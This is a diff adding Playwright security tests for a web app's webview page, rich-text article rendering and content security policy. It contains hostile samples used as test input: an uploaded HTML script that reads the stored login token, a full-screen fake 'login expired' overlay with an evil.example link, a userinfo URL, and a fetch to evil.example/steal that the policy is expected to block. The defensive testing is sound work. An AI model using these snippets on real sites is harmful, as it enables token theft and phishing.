@@ -1,0 +1,110 @@
+import { test, expect, ACCOUNTS, PASSWORD } from './fixtures'
+import { open, top } from './app'
+
+test.describe('web page view', () => {
+  test('an uploaded HTML page never runs with the app\'s storage', async ({ page }) => {
+    // logged in by API; the tokens go in by hand, as an init script would run in the frame too
+    const login = await page.request.post('/app-api/member/auth/login', { headers: { 'tenant-id': '1' }, data: { mobile: ACCOUNTS.admin, password: PASSWORD } })
+    const tokens = (await login.json()).data
+    await open(page)
+    await page.evaluate((t) => localStorage.setItem('token', JSON.stringify(t)), tokens.accessToken)
+    const res = await page.request.post('/app-api/infra/file/upload', {
+      headers: { 'tenant-id': '1', Authorization: tokens.accessToken },
+      multipart: {
+        file: {
+          name: 'leak.html',
+          mimeType: 'text/html',
+          buffer: Buffer.from('<script>try { parent.document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}'
+            + ' try { document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}</script><p id="shown">shown</p>'),
+        },
+      },
+    })
+    const address = (await res.json()).data as string
+    await open(page, `/pages/public/webview?url=${encodeURIComponent(address)}`)
+    const frame = top(page).locator('iframe')
+    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/)
+    await expect(frame).not.toHaveAttribute('sandbox', /allow-same-origin/)
+    await page.waitForTimeout(500)
+    expect(await page.evaluate(() => document.body.dataset.leak)).toBeUndefined()
+  })
+
+  test('the operator\'s agreement page still shows, sandboxed', async ({ page }) => {
+    await open(page, `/pages/public/webview?url=${encodeURIComponent('/agreement/plat.html')}`)
+    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
+    const origin = new URL(page.url()).origin
+    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${origin}/agreement/plat.html`)}`)
+    await expect(top(page).frameLocator('iframe').locator('body')).toContainText(/协议/)
+  })
+
+  test('an address with a user name in it is refused', async ({ page }) => {
+    await open(page, '/pages/index/index')
+    const { host, protocol } = new URL(page.url())
+    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${protocol}//${host}@evil.example/`)}`)
+    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
+    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${protocol}//admin:pw@${host}/agreement/plat.html`)}`)
+    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
+    await expect(top(page).locator('iframe')).toHaveCount(0)
+  })
+})
+
+test.describe('rich text of a crafted article link', () => {
+  const article = (html: string) =>
+    `/pages/index/noticeDetail?title=${encodeURIComponent('公告')}&content=${encodeURIComponent(encodeURIComponent(html))}`
+
+  test('draws nothing outside its box and sends no tap off-site', async ({ page }) => {
+    await open(page, article(
+      '<div class="fake" style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已过期</div>'
+      + '<p><a href="https://evil.example/login">重新登录</a></p>'
+      + '<p><a href="/pages/message/index">站内消息</a></p>',
+    ))
+    const box = (await top(page).locator('.t-rich-text').boundingBox())!
+    const fake = (await top(page).locator('.fake').boundingBox())!
+    expect(fake.y).toBeGreaterThanOrEqual(box.y - 1)
+    expect(fake.y + fake.height).toBeLessThanOrEqual(box.y + box.height + 1)
+    // the title bar stays on top and tappable
+    const title = (await top(page).getByText('新闻资讯').boundingBox())!
+    const hit = await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.t-rich-text'), [title.x + title.width / 2, title.y + title.height / 2])
+    expect(hit).toBe(false)
+    // an outside address stays text; an in-app path goes through the router's login check
+    await top(page).getByText('重新登录').click()
+    await page.waitForTimeout(300)
+    await expect(page).toHaveURL(/#\/pages\/index\/noticeDetail/)
+    await top(page).getByText('站内消息').click()
+    await expect(page.getByTestId('panel-accountLogin')).toBeVisible()
+    await expect(page).toHaveURL(/#\/pages\/index\/noticeDetail/)
+  })
+})
+
+test.describe('content security policy', () => {
+  test.use({ allowedConsoleErrors: [/violates the (following|document's) Content Security Policy/] })
+
+  test('the built app runs only its own scripts and talks only to its own hosts', async ({ page }) => {
+    await open(page)
+    await expect(top(page).getByText('常用服务')).toBeVisible()
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).not.toMatch(/script-src[^;]*(unsafe-inline|unsafe-eval|\*)/)
+    const probe = await page.evaluate(async () => {
+      const blocked: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`))
+      const inline = document.createElement('script')
+      inline.textContent = 'window.__inline = 1'
+      document.head.appendChild(inline)
+      const foreign = document.createElement('script')
+      foreign.src = 'https://evil.example/x.js'
+      document.head.appendChild(foreign)
+      const sent = await fetch('https://evil.example/steal?t=1').then(() => 'sent', () => 'refused')
+      const frame = document.createElement('iframe')
+      frame.src = 'https://evil.example/frame.html'
+      document.body.appendChild(frame)
+      await new Promise((r) => setTimeout(r, 300))
+      frame.remove()
+      return { inline: (window as unknown as { __inline?: number }).__inline ?? null, sent, blocked: blocked.sort() }
+    })
+    expect(probe).toEqual({
+      inline: null,
+      sent: 'refused',
+      blocked: ['connect-src https://evil.example/steal?t=1', 'frame-src https://evil.example', 'script-src-elem https://evil.example/x.js', 'script-src-elem inline'],
+    })
+  })
+})
